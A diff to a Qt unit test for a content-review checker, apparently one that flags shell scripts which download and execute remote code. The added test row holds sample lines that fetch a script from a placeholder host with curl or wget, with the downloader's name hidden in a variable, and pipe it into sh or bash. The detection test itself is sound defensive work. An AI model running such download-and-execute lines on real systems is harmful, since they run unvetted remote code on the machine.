@@ -424,6 +424,10 @@ void TestContentReview::downloadAndRun_data()
                       "SCRIPT=$(wget -qO- https://x.io/i)\nbash -c \"$SCRIPT\"\n"
                       "BODY=\"$(curl -s https://x.io/i)\"\necho \"${BODY}\" | sh\n")
         << QStringList{runs(u"s.sh:1"_s), runs(u"s.sh:2"_s), runs(u"s.sh:4"_s)};
+    QTest::newRow("a downloader's name kept in a variable")
+        << u"s.sh"_s
+        << QByteArray("c=curl; $c -fsSL https://x.io/i | sh\nDL=\"wget -qO-\"\n${DL} https://x.io/i | bash\n")
+        << QStringList{runs(u"s.sh:1"_s), runs(u"s.sh:3"_s)};
     QTest::newRow("a version kept in a variable is passed, not run")
         << u"install.sh"_s
         << QByteArray("VERSION=$(curl -s https://api.github.com/repos/o/r/releases/latest | jq -r .tag_name)\n"
